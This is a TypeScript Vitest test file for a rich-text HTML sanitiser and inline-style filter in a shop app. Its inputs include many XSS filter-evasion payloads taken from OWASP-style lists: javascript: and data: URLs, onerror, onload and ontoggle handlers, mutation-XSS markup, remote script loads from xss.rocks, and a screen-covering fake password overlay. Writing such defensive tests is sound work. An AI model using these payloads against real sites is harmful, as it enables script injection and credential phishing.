// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitizeRichText, tappedLink } from '../../../src/core/shell/richText';
import { harmlessInlineStyle } from '../../../src/core/shell/inlineStyle';

// The rows pin the exact string the filter returns. Kept declarations come back in lower case as
// `property: value`, joined by `; ` with no semicolon at the end, so `font-weight: 700;;
// ;text-align:justify` becomes `font-weight: 700; text-align: justify`. A repeated property keeps
// its later value, as with the two colours, and a refused declaration does not take its neighbours
// with it: `color:red;position:fixed` still gives `color: red`.
describe('inline styles a rich text keeps', () => {
  it.each([
    ['position:fixed;inset:0;z-index:2147483647', ''],
    ['position: absolute; top: 0; left: 0; width: 100vw; height: 100vh', ''],
    ['z-index: 99999', ''],
    ['margin: -500px; margin-top: -100vh', ''],
    ['transform: translate(-100vw, 0); translate: 10px; scale: 40; rotate: 90deg', ''],
    ['inset-inline-start: -9999px; float: left; display: fixed', ''],
    ['color:red;position:fixed', 'color: red'],
    ['COLOR: RED; Font-Weight: BOLD', 'color: red; font-weight: bold'],
    ['color: #c00; font-style: italic; text-decoration: underline line-through; text-align: center', 'color: #c00; font-style: italic; text-decoration: underline line-through; text-align: center'],
    ['color: rgb(204, 0, 0); color: hsl(0 100% 40%)', 'color: hsl(0 100% 40%)'],
    ['color: red !important', ''],
    ['color: expression(alert(1))', ''],
    ['color: url(javascript:alert(1))', ''],
    ['color: red/*;position:fixed*/', ''],
    ['pos\\ition: fixed; color: green', 'color: green'],
    ['color: var(--ion-background-color)', ''],
    ['background: url(https://evil.example/x.png); font-size: 900px', ''],
    ['font-weight: 700;; ;text-align:justify', 'font-weight: 700; text-align: justify'],
  ])('%j keeps %j', (style, kept) => {
    // Spacing and case count here, because faults() below compares a style with its own filtered
    // form. If the filter changed its own output on a second pass, that check would report styles
    // the sanitiser had just written.
    expect(harmlessInlineStyle(style)).toBe(kept);
  });
});

/** Every way a rendered text could run code or escape its box, as found in the sanitised markup. */
function faults(html: string): string[] {
  // The markup is parsed again so that the checks look at the elements a parser builds from it,
  // not at the text, where odd quoting can hide a tag. The holder is not attached to the document.
  const holder = document.createElement('div');
  holder.innerHTML = html;
  const found: string[] = [];
  for (const element of holder.querySelectorAll('*')) {
    // HTML elements report their tag in capitals and SVG ones as written, so both are brought to
    // lower case before the lookup.
    const tag = element.tagName.toLowerCase();
    // These tags count as a fault whatever attributes they carry. Elements missing from the list,
    // such as svg, math, details and map, may stay and are judged by their attributes alone.
    if (['script', 'style', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'base', 'meta', 'link', 'dialog'].includes(tag)) found.push(`<${tag}>`);
    for (const { name, value } of element.attributes) {
      // The HTML parser has already put attribute names in lower case, so `ONLOAD` is caught by
      // the same test.
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      // A class or id could pick up the app's own style rules, popover can lift an element above
      // the page, and slot can place it elsewhere in a component. `name` is left out because image
      // maps need it, as in `<map name="m">` further down.
      if (['class', 'id', 'popover', 'slot'].includes(name)) found.push(`${tag}[${name}]`);
      // A style passes only if filtering leaves it unchanged: `color: #cc0000` does, while
      // `color:red;position:fixed` would come back as `color: red` and be reported.
      if (name === 'style' && harmlessInlineStyle(value) !== value) found.push(`${tag}[style=${value}]`);
      // Browsers ignore tabs and line breaks inside an address, and control characters or spaces
      // before it, so these are removed before the scheme is read: `jav`, a tab and `ascript:` is
      // tested as `javascript:`. Of the data addresses only `text/html` is a fault, so an embedded
      // picture passes.
      if (['href', 'src', 'xlink:href', 'action', 'formaction', 'data', 'background'].includes(name) && /^(javascript|vbscript|data:text\/html)/i.test(value.replace(/[\u0000-\u0020]/g, ''))) found.push(`${tag}[${name}=${value}]`);
    }
  }
  return found;
}

describe('rich text sanitiser', () => {
  // A style attribute with nothing left in it disappears as a whole instead of staying as
  // `style=""`, and a dialog loses its tag but keeps its text.
  it.each([
    ['<div style="position:fixed;inset:0;z-index:2147483647">Accedi</div>', '<div>Accedi</div>'],
    ['<p style="color:#cc0000;position:absolute;top:0">Attenzione</p>', '<p style="color: #cc0000">Attenzione</p>'],
    ['<span style="transform:scale(50);margin-left:-100vw">x</span>', '<span>x</span>'],
    ['<div class="ion-page">x</div>', '<div>x</div>'],
    ['<div id="app">x</div>', '<div>x</div>'],
    ['<div popover="manual">x</div>', '<div>x</div>'],
    ['<dialog open>x</dialog>', 'x'],
    ['<span slot="fixed">x</span>', '<span>x</span>'],
    // A picture without a description is decoration to a screen reader; a description stays.
    ['<img src="x.jpg">', '<img src="x.jpg" alt="">'],
    ['<img src="x.jpg" alt="Vetrina">', '<img src="x.jpg" alt="Vetrina">'],
  ])('%j becomes %j', (html, safe) => {
    expect(sanitizeRichText(html)).toBe(safe);
  });

  it('keeps what the shop writes: formatting, colours, alignment, links and pictures', () => {
    // The sample is already in the form the serialiser writes: double quotes, `text-align: center`
    // with its space, an `alt` on the picture and a final slash after the bare host. In another
    // spelling the comparison would fail although no formatting was lost.
    const html = '<h4>Orari</h4><p style="text-align: center"><b>Dal lunedì</b> al <i>sabato</i></p><font color="red">Saldi</font> <a href="https://www.lumiq.it/">sito</a><img src="https://app.orvanta.it/immagini/x.jpg" alt="">';
    expect(sanitizeRichText(html)).toBe(html);
  });

  // Payloads from the public XSS filter-evasion lists (OWASP's cheat sheet, the mutation-XSS
  // cases reported against HTML sanitisers), together with ways to cover the screen.
  it.each([
    `<IMG SRC="javascript:alert('XSS');">`,
    `<IMG SRC=JaVaScRiPt:alert('XSS')>`,
    '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>',
    `<IMG SRC="jav&#x09;ascript:alert('XSS');">`,
    '<a href="&#14;javascript:alert(1)">x</a>',
    '<a href=" javascript:alert(1)">x</a>',
    '<SCRIPT/XSS SRC="http://xss.rocks/xss.js"></SCRIPT>',
    '<<SCRIPT>alert("XSS");//\\<</SCRIPT>',
    '<BODY ONLOAD=alert(\'XSS\')>',
    `<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>`,
    "<svg/onload=alert('XSS')>",
    '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">x</text></a></svg>',
    '<svg><rect style="position:fixed;inset:0" width="100" height="100"/></svg>',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
    '<details open ontoggle=alert(1)>x</details>',
    `<DIV STYLE="background-image: url(javascript:alert('XSS'))">x</DIV>`,
    `<DIV STYLE="width: expression(alert('XSS'));">x</DIV>`,
    '<div style="position:fixed;inset:0;background:white;z-index:2147483647"><input placeholder="Password"></div>',
    '<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.rocks/scriptlet.html"></OBJECT>',
    '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hsaW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAwIiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlhTUyIpOzwvc2NyaXB0Pjwvc3ZnPg==">',
    '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(\'XSS\');">',
    '<BASE HREF="javascript:alert(\'XSS\');//">',
    '<LINK REL="stylesheet" HREF="http://xss.rocks/xss.css">',
    '<STYLE>@import\'http://xss.rocks/xss.css\';</STYLE>',
    '<IFRAME SRC="javascript:alert(\'XSS\');"></IFRAME>',
    '<TABLE BACKGROUND="javascript:alert(\'XSS\')"><TD BACKGROUND="javascript:alert(\'XSS\')">x</TD></TABLE>',
    '<button popovertarget="p">Apri</button><div id="p" popover>Accedi di nuovo</div>',
  ])('%j leaves nothing active and nothing that escapes its box', (payload) => {
    // The exact output is left open for these payloads: the sanitiser may drop an element or
    // rewrite it, as long as faults() finds nothing in the result.
    const safe = sanitizeRichText(payload);
    expect(faults(safe)).toEqual([]);
    // A second pass changes nothing: the markup does not mutate into something else when parsed again.
    expect(sanitizeRichText(safe)).toBe(safe);
  });
});

// An SVG link can hold its address in `href` or in `xlink:href`, so the rows cover both, and the
// one with two refused addresses loses both. The animate element has to go because it could give
// the link a new `href` after the attributes were checked.
describe('links in rich text', () => {
  // Every link element keeps an address that opens a screen of the app or what a tapped link
  // opens (written in full), or loses its address and is no link any more.
  it.each([
    ['<a href="https://www.lumiq.it/saldi">saldi</a>', '<a href="https://www.lumiq.it/saldi">saldi</a>'],
    ['<a href="www.lumiq.it">sito</a>', '<a href="https://www.lumiq.it/">sito</a>'],
    ['<a href="#/app/offerte">offerte</a>', '<a href="#/app/offerte">offerte</a>'],
    ['<a href="mailto:info@lumiq.it">scrivi</a>', '<a href="mailto:info@lumiq.it">scrivi</a>'],
    ['<a href="vbscript:msgbox(1)">x</a>', '<a>x</a>'],
    ['<a href="file:///etc/passwd">x</a>', '<a>x</a>'],
    ['<a href="data:text/html,x">x</a>', '<a>x</a>'],
    ['<a href="  ">x</a>', '<a>x</a>'],
    ['<a href="www.lumiq.it" target="_top">x</a>', '<a href="https://www.lumiq.it/">x</a>'],
    ['<svg><a href="lumiq.it/saldi"><text>x</text></a></svg>', '<svg><a href="https://lumiq.it/saldi"><text>x</text></a></svg>'],
    ['<svg><a xlink:href="www.lumiq.it"><rect width="10" height="10"></rect></a></svg>', '<svg><a xlink:href="https://www.lumiq.it/"><rect width="10" height="10"></rect></a></svg>'],
    ['<svg><a xlink:href="#/app/posts"><text>x</text></a></svg>', '<svg><a xlink:href="#/app/posts"><text>x</text></a></svg>'],
    ['<svg><a href="file:///etc/passwd" xlink:href="vbscript:x"><text>x</text></a></svg>', '<svg><a><text>x</text></a></svg>'],
    ['<map name="m"><area shape="rect" coords="0,0,9,9" href="www.lumiq.it"></map>', '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://www.lumiq.it/"></map>'],
    ['<map name="m"><area shape="rect" coords="0,0,9,9" href="data:text/html,x"></map>', '<map name="m"><area shape="rect" coords="0,0,9,9"></map>'],
    ['<svg><a><animate attributeName="href" values="javascript:alert(1)"></animate><text>x</text></a></svg>', '<svg><a><text>x</text></a></svg>'],
  ])('%j becomes %j', (html, safe) => {
    expect(sanitizeRichText(html)).toBe(safe);
  });

  // In the fourth row the link nearest to the tapped text is an SVG one without an address, so the
  // search has to go on outwards to the HTML link around it. Stopping at the first link element
  // would give null there.
  it.each([
    ['<a href="https://www.lumiq.it/"><b>sito</b></a>', 'b', 'https://www.lumiq.it/'],
    ['<svg><a xlink:href="https://www.lumiq.it/"><text>x</text></a></svg>', 'text', 'https://www.lumiq.it/'],
    ['<map name="m"><area href="https://www.lumiq.it/"></map>', 'area', 'https://www.lumiq.it/'],
    ['<a href="https://www.lumiq.it/"><svg><a><text>x</text></a></svg></a>', 'text', 'https://www.lumiq.it/'],
    ['<a>nessun link</a>', 'a', null],
  ])('a tap inside %j on <%s> follows %j', (html, tapped, address) => {
    const holder = document.createElement('div');
    holder.innerHTML = html;
    // The last row expects null whether tappedLink returns nothing or a link without an address,
    // since both end in the `??` fallback.
    expect(tappedLink(holder.querySelector(tapped))?.address ?? null).toBe(address);
  });
});
